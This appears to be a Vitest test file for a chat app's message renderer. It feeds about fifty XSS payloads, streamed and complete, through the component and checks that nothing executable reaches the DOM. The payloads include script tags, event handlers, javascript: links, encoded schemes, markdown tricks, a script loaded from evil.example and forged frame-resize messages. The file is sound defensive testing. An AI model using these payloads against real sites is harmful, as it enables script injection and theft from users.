/*
 * Draws replies that try to get code running on the page, and searches the resulting DOM for
 * anything executable. Each reply is drawn at growing lengths as if streaming, then once in full,
 * with a search after every step. At the end a marker text that each reply carries must still be
 * found, either in the page text or in the document given to the sandboxed frame, so dropping a
 * whole reply would not pass.
 */
import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { MessageBody } from './MessageBody';
import { FRAME_PAGE } from './SandboxedFrame';

/** The document a sandboxed frame hands its page when the page reports ready. */
function documentIn(frame: HTMLIFrameElement): Promise<string> {
  // The listener is attached before the ready message is sent, and it resolves on the first
  // document only. A frame is handed its document once, so this helper can be used once per
  // mounted frame.
  const received = new Promise<string>((resolve) =>
    frame.contentWindow!.addEventListener('message', (event) => resolve((event as MessageEvent).data.document), { once: true }),
  );
  // Plays the part of the frame's page reporting ready. The source must be this frame's window, or
  // the handler finds no match, sends nothing and the promise stays pending.
  window.dispatchEvent(new MessageEvent('message', { data: { type: 'frame-ready' }, source: frame.contentWindow }));
  return received;
}

/**
 * Replies written to break out of the message body. Each is drawn the way the chat draws it, while
 * it streams in and once finished, and the page DOM is searched for anything that could run.
 */
const HOSTILE: Array<[string, string]> = [
  // Elements that run code or load documents.
  ['script element', '<script>alert(1)</script>正文'],
  ['script with a source, upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>正文'],
  ['style element', '<style>body{display:none}</style>正文'],
  ['iframe with a javascript: source', '<iframe src="javascript:alert(1)"></iframe>正文'],
  ['iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>正文'],
  ['object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">正文'],
  ['svg with onload and script', '<svg onload=alert(1)><script>alert(1)</script></svg>正文'],
  ['svg link with xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>正文'],
  ['svg animation event', '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>正文'],
  ['math with an href', '<math href="javascript:alert(1)"><mi>x</mi></math>正文'],
  ['namespace confusion', '正文<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['template and noscript', '<template><img src=x onerror=alert(1)></template><noscript><img src=x onerror=alert(1)></noscript>正文'],
  ['base and meta refresh', '<base href="javascript:alert(1)//"><meta http-equiv="refresh" content="0;url=javascript:alert(1)">正文'],
  ['forms with formaction', '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">正文</button><input type="image" src="x" onerror="alert(1)"></form>'],
  // Event attributes in every casing, on allowed and other elements.
  ['onerror on an image', '<img src=x onerror="alert(1)">正文'],
  ['mixed-case event attribute', '<img src=x OnErRoR=alert(1)>正文'],
  ['event attribute on an allowed element', '<span ONMOUSEOVER="alert(1)" style="color:red">正文</span>'],
  ['ontoggle on details', '<details open ontoggle=alert(1)><summary>看</summary>正文</details>'],
  ['slash instead of a space', '<p/onclick=alert(1)>正文</p>'],
  // URLs with schemes that run code.
  ['javascript: link', '<a href="javascript:alert(1)">正文</a>'],
  ['javascript: in mixed case', '<a href="JaVaScRiPt:alert(1)">正文</a>'],
  ['scheme cut by a tab', '<a href="jav&#x09;ascript:alert(1)">正文</a>'],
  ['scheme as character references', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">正文</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">正文</a>'],
  ['data: document link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">正文</a>'],
  ['srcset with javascript:', '<img srcset="javascript:alert(1) 1x" src="x">正文'],
  // Markdown that builds links and images.
  ['markdown link', '[正文](javascript:alert(1))'],
  ['markdown link with an encoded scheme', '[正文](&#x6A;avascript:alert(1))'],
  ['markdown link by reference', '[正文][x]\n\n[x]: javascript:alert(1)'],
  ['markdown image', '![x](javascript:alert(1)) 正文'],
  ['markdown image breaking its attribute', '![x" onerror="alert(1)](x) 正文'],
  ['autolink', '<javascript:alert(1)> 正文'],
  // Code runs put back after cleaning.
  ['markup inside inline code', '`<img src=x onerror=alert(1)>` 正文'],
  ['script inside a fenced block', '```html\n<script>alert(1)</script>\n```\n正文'],
  ['code run inside an attribute value', '<span style="`a" onmouseover="alert(1)`">正文</span>'],
  ['code run after a block element', '<div>`<img src=x onerror=alert(1)>`\n正文</div>'],
  ['own placeholder in an attribute', '<span class="__CODE_BLOCK_0__">正文</span> `" onmouseover="alert(1)`'],
  ['quote breaking out of an attribute', '<span class="a" style="x" onclick="alert(1)">“正文”</span>'],
  // Rich blocks: bodies, attributes, nesting.
  [
    'panel body with scripts, events and links',
    '<status_on name="状态"><script>alert(1)</script><img src=x onerror=alert(1)>[a](javascript:alert(1))<a href="JAVASCRIPT:alert(1)">b</a>正文</status_on>',
  ],
  ['attribute breaking out of a speech bubble', '<message name="&quot;><img src=x onerror=alert(1)>" side="right" onclick="alert(1)">正文</message>'],
  [
    'markup in chat list attributes',
    `<chat-list title='"><svg onload=alert(1)>'><chat-item name="<img src=x onerror=alert(1)>" lastMsg="<script>alert(1)</script>正文" unread="<b>3</b>"/></chat-list>`,
  ],
  [
    'feed post with quotes and ">" in its attributes',
    `<feed title="a > b"><topic title="<a href=javascript:alert(1)>x</a>" likes='1" onmouseover="alert(1)'>**正文** <a href="vbscript:x">l</a> <img src="x" onerror="alert(1)"></topic></feed>`,
  ],
  ['options with events and links', '<options_h><option><img src=x onerror=alert(1)>正文</option><option>[B](javascript:alert(1))</option></options_h>'],
  ['role with svg in a thought', '<role name="r"><thought><svg><script>alert(1)</script></svg>想</thought>正文<script>alert(1)</script></role>'],
  ['nested and unclosed blocks', '<status_on>正文<archive><message side="right"><img src=x onerror=alert(1)>内<feed><topic title="<b>">'],
  ['top-level text beside a block', '正文 <a href="javascript:alert(1)">x</a> <iframe src=javascript:alert(1)></iframe> ![i](javascript:alert(1))\n<archive>x</archive>'],
  ['data: and entity schemes in markup text', '<notebook>x</notebook><a href="data:text/html,<script>alert(1)</script>">正文</a><img src="jav&#x61;script:alert(1)">'],
  ['conversation bubble with forms', '<chat-conversation><chat-msg sender="<b>甲</b>"><form action="javascript:alert(1)"><input onfocus=alert(1) autofocus></form>正文</chat-msg></chat-conversation>'],
  // Information blocks and documents belong in the sandboxed frame only.
  ['information block with an event', '<User_information><img src=x onerror=alert(1)>正文</User_information>'],
  [
    'document spoofing height reports for other frames',
    '<!DOCTYPE html><html><body><script>window.top.postMessage({type:"iframe-resize",id:"iframe-2",height:99999},"*");parent.postMessage({type:"iframe-resize",id:"chat-root",height:1},"*");top.location="javascript:alert(1)";</script>正文</body></html>',
  ],
];

/**
 * Attributes whose value is checked for a scheme. One that is missing here is still checked for an
 * event name or srcdoc, but its value is not read.
 */
const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcset', 'data', 'poster', 'background', 'ping', 'lowsrc', 'dynsrc', 'codebase', 'cite', 'longdesc'];
/**
 * Elements that should not occur in the page DOM at all, whatever their attributes. iframe and
 * button are left out because the page draws some of its own; the loop below tells those apart.
 */
const FORBIDDEN_ELEMENTS = 'script, style, object, embed, applet, form, input, textarea, select, link, meta, base, frame, frameset, template, noscript, svg, math';

/** Everything in the page DOM that could run code, load a document or escape as markup. */
function executableParts(root: HTMLElement): string[] {
  // Findings are collected as readable strings rather than a yes or no, so a failed comparison
  // with the empty list names what got through.
  const found: string[] = [];
  for (const element of root.querySelectorAll(FORBIDDEN_ELEMENTS)) found.push(`element <${element.localName}>`);
  for (const element of root.querySelectorAll('*')) {
    // Catches what sits inside svg or math too, such as an animate element, which the list of
    // forbidden names does not mention. It also works if such an element ends up without its svg
    // or math parent.
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`foreign element <${element.localName}>`);
    // Buttons drawn by the page are recognised by a class name that starts with "rich-"; any other
    // button is counted as coming from the reply.
    if (element.localName === 'button' && !element.className.startsWith('rich-')) found.push('a button of the reply');
    // Both the exact sandbox value and the frame page as source are needed. An iframe with the
    // right source but one more sandbox permission is reported like any foreign iframe.
    const isOwnFrame = element.localName === 'iframe' && element.getAttribute('sandbox') === 'allow-scripts' && element.getAttribute('src') === FRAME_PAGE;
    if (element.localName === 'iframe' && !isOwnFrame) found.push('an iframe that is not the sandboxed frame');
    for (const { name, value } of element.attributes) {
      // Matches by prefix, so event attributes need no list of their own and an unfamiliar one is
      // reported as well.
      if (/^on/i.test(name)) found.push(`event attribute ${name}`);
      if (name === 'srcdoc') found.push('a srcdoc frame');
      // The page's own frame has a source by design, so only that attribute is exempt; its other
      // attributes go through the same checks.
      if (!URL_ATTRIBUTES.includes(name) || (isOwnFrame && name === 'src')) continue;
      // How browsers read a URL: control characters and white space do not count.
      const url = [...value].filter((c) => c.charCodeAt(0) > 0x20 && (c.charCodeAt(0) < 0x7f || c.charCodeAt(0) > 0x9f)).join('').toLowerCase();
      // Tested on the reduced text: "jav", a tab and "ascript:alert(1)" join up to
      // "javascript:alert(1)" and match. The pattern is anchored at the start, so a scheme named
      // later in an ordinary address or query is not reported.
      const scheme = /^(?:javascript|vbscript|data):/.exec(url);
      // Image data in the src of an img is the one data: use let through, since it is only drawn
      // as a picture. The same value in a link, or data:text/html anywhere in the listed
      // attributes, is reported.
      if (scheme && !(element.localName === 'img' && name === 'src' && url.startsWith('data:image/'))) found.push(`${name}="${value}"`);
    }
  }
  return found;
}

describe('hostile replies', () => {
  it.each(HOSTILE)('leave nothing executable on the page: %s', async (_name, reply) => {
    // Starts from the typing placeholder, so the first piece of the reply replaces other content
    // in a mounted body, and the later pieces update that same body.
    const { container, rerender } = render(<MessageBody content="..." frameId="iframe-1" streaming />);
    // While streaming, in uneven pieces: every partial reply is drawn too.
    for (let end = 1; end < reply.length; end += 1 + (end % 5)) {
      rerender(<MessageBody content={reply.slice(0, end)} frameId="iframe-1" streaming />);
      // The second argument is the message shown on failure, so the exact partial reply that let
      // something through can be read from the report.
      expect(executableParts(container), reply.slice(0, end)).toEqual([]);
    }
    // Without the streaming flag the body is drawn as finished, which has to be searched
    // separately from the partial drawings.
    rerender(<MessageBody content={reply} frameId="iframe-1" />);
    expect(executableParts(container)).toEqual([]);
    // The reply is still shown, as text or in its frame.
    const frame = container.querySelector('iframe');
    // Text inside an iframe is not part of the container's textContent, so a framed reply has to
    // be read from the document handed to the frame.
    expect(frame ? await documentIn(frame) : container.textContent).toContain('正文');
  });
});
